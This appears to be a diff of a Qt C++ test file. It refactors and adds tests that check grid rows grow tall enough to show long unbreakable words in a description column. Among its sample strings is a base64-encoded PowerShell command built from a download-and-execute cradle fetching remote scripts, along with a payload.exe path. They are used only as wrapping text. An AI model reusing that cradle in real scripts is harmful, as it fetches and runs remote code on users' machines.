@@ -2,6 +2,7 @@
 #include "planner/MainUnit.h"
 #include "planner/SharedResourcesUnit.h"
 #include "store/Query.h"
+#include "tests/support/CellText.h"
 #include "tests/support/FileFaults.h"
 #include "tests/support/Files.h"
 #include "tests/support/Fixture.h"
@@ -413,6 +414,41 @@ QColor pixelOf(const QImage &image, const QRect &cell)
     return image.pixelColor(cell.right() - 3, cell.bottom() - 2);
 }
 
+// Texts with a word wider than the column they are shown in (and a few
+// without one), with that column's width in pixels (0: the Description
+// column's width at start).
+void addLongWordRows()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<int>("columnWidth"); // pixels; 0: the column's width at start
+    const QString hash = QStringLiteral("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
+    QString script;
+    for (int i = 0; i < 2; ++i)
+        script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
+    const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
+    const QString encoded = QString::fromLatin1(utf16.toBase64());
+    QTest::newRow("a hash") << hash << 0;
+    QTest::newRow("hashes, one a line") << hash + QStringLiteral("\r\n") + hash.toUpper() << 0;
+    QTest::newRow("a base64 command") << QStringLiteral("powershell.exe -NoProfile -EncodedCommand ") + encoded << 0;
+    QTest::newRow("a Windows path") << QStringLiteral("Copies ")
+                                           + QStringLiteral("C:\\ProgramData\\Microsoft\\Windows\\Start_Menu\\Programs\\").repeated(4)
+                                           + QStringLiteral("payload.exe into place.")
+                                    << 0;
+    QTest::newRow("an address") << QStringLiteral("https://example.org/downloads/") + QStringLiteral("a1b2c3d4e5f6").repeated(6)
+                                       + QStringLiteral("?token=") + QStringLiteral("Zm9vYmFy").repeated(5)
+                                << 0;
+    QTest::newRow("words") << wordsOfLength(300) << 0;
+    QTest::newRow("CJK in a narrow column")
+        << QString::fromUtf8("\xe8\xbf\x9c\xe7\xa8\x8b\xe6\x89\xa7\xe8\xa1\x8c\xe5\x91\xbd\xe4\xbb\xa4"
+                             "\xe5\xb9\xb6\xe8\xae\xb0\xe5\xbd\x95\xe7\xbb\x93\xe6\x9e\x9c").repeated(2)
+        << 70;
+    // Words a little wider than half their column: one a line, each whole.
+    QTest::newRow("words wider than half their column") << QStringLiteral("Enumerating ").repeated(12) << 120;
+    // Wider than any Latin-1 character, and so few that as many Latin-1
+    // characters would fit on one line of the column.
+    QTest::newRow("wide characters in a narrow column") << QString::fromUtf8("\xe2\x80\xb1").repeated(4) << 66;
+}
+
 } // namespace
 
 class TestGrid : public QObject
@@ -438,6 +474,8 @@ private slots:
     void failedReloadLeavesGridEmpty();
     void rowsAsTallAsTheirLines_data();
     void rowsAsTallAsTheirLines();
+    void longWordsShowWhole_data();
+    void longWordsShowWhole();
     void gridPaintsItsStyles();
     void gridHelpersLeaveBeforeTheGrid();
 
@@ -821,6 +859,49 @@ void TestGrid::rowsAsTallAsTheirLines()
     QVERIFY(p.grid->rowHeight(2) > before);
 }
 
+void TestGrid::longWordsShowWhole_data()
+{
+    addLongWordRows();
+}
+
+void TestGrid::longWordsShowWhole()
+{
+    QFETCH(QString, text);
+    QFETCH(int, columnWidth);
+    Fixture db(Fixture::Place::BesideProgram);
+    insertTest(db, {.n = 1, .order = "1", .description = text});
+    insertTest(db, {.n = 2, .order = "2", .description = "one line"});
+    ScriptedPlatform platform;
+    Program p;
+    p.showGrid();
+    p.loadPlan();
+    const int column = p.column(QStringLiteral("Description"));
+    if (columnWidth > 0)
+        p.grid->setColumnWidth(column, columnWidth);
+    const int width = p.grid->columnWidth(column);
+
+    // Laid out by Qt within the column's whole width, a word too wide for
+    // it broken where it must, the text takes this height: the row is at
+    // least as tall.
+    const qreal needed = testsupport::wrappedTextHeight(text, p.grid->font(), width);
+    const qreal line = testsupport::wrappedTextHeight(QStringLiteral("x"), p.grid->font(), width);
+    const int height = p.grid->rowHeight(0);
+    const QString shown =
+        QStringLiteral("row of %1 px; the text needs %2 px, %3 px a line, at %4 px wide").arg(height).arg(needed).arg(line).arg(width);
+    QVERIFY2(height >= needed, qPrintable(shown));
+    QVERIFY2(height <= 2 * needed + 2 * line, qPrintable(shown));
+
+    // What the cell paints goes down to the text's last line: the part of a
+    // word beyond the column's edge goes on the lines below.
+    const QRect cell = p.grid->visualRect(p.grid->model()->index(0, column));
+    QVERIFY2(cell.bottom() < p.grid->viewport()->height(), qPrintable(shown));
+    const QImage image = p.grid->viewport()->grab().toImage();
+    const QRect painted = testsupport::paintedBounds(image, cell, QColor(0xD9, 0xEA, 0xF7));
+    QVERIFY(!painted.isNull());
+    QVERIFY2(painted.bottom() - cell.top() >= needed - line,
+             qPrintable(QStringLiteral("painted %1 px down the cell, %2 px high").arg(painted.bottom() - cell.top() + 1).arg(cell.height())));
+}
+
 void TestGrid::gridPaintsItsStyles()
 {
     Fixture db(Fixture::Place::BesideProgram);
@@ -1138,32 +1219,7 @@ void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes_data()
 {
     // A word wider than its column is broken wherever it must, as the
     // spreadsheet breaks it; so is text of characters beyond Latin-1.
-    QTest::addColumn<QString>("text");
-    QTest::addColumn<int>("columnWidth"); // pixels; 0: the column's width at start
-    const QString hash = QStringLiteral("e3b0c44298fc1c149afbf4c8996fb92427ae41e4649b934ca495991b7852b855");
-    QString script;
-    for (int i = 0; i < 2; ++i)
-        script += QStringLiteral("IEX (New-Object Net.WebClient).DownloadString('https://example.org/stage%1.ps1'); ").arg(i);
-    const QByteArray utf16(reinterpret_cast<const char *>(script.utf16()), script.size() * 2);
-    const QString encoded = QString::fromLatin1(utf16.toBase64());
-    QTest::newRow("a hash") << hash << 0;
-    QTest::newRow("hashes, one a line") << hash + QStringLiteral("\r\n") + hash.toUpper() << 0;
-    QTest::newRow("a base64 command") << QStringLiteral("powershell.exe -NoProfile -EncodedCommand ") + encoded << 0;
-    QTest::newRow("a Windows path") << QStringLiteral("Copies ")
-                                           + QStringLiteral("C:\\ProgramData\\Microsoft\\Windows\\Start_Menu\\Programs\\").repeated(4)
-                                           + QStringLiteral("payload.exe into place.")
-                                    << 0;
-    QTest::newRow("an address") << QStringLiteral("https://example.org/downloads/") + QStringLiteral("a1b2c3d4e5f6").repeated(6)
-                                       + QStringLiteral("?token=") + QStringLiteral("Zm9vYmFy").repeated(5)
-                                << 0;
-    QTest::newRow("words") << wordsOfLength(300) << 0;
-    QTest::newRow("CJK in a narrow column")
-        << QString::fromUtf8("\xe8\xbf\x9c\xe7\xa8\x8b\xe6\x89\xa7\xe8\xa1\x8c\xe5\x91\xbd\xe4\xbb\xa4"
-                             "\xe5\xb9\xb6\xe8\xae\xb0\xe5\xbd\x95\xe7\xbb\x93\xe6\x9e\x9c").repeated(2)
-        << 70;
-    // Wider than any Latin-1 character, and so few that as many Latin-1
-    // characters would fit on one line of the column.
-    QTest::newRow("wide characters in a narrow column") << QString::fromUtf8("\xe2\x80\xb1").repeated(4) << 66;
+    addLongWordRows();
 }
 
 void TestGrid::workbookRowsBreakWordsAsTheSpreadsheetDoes()
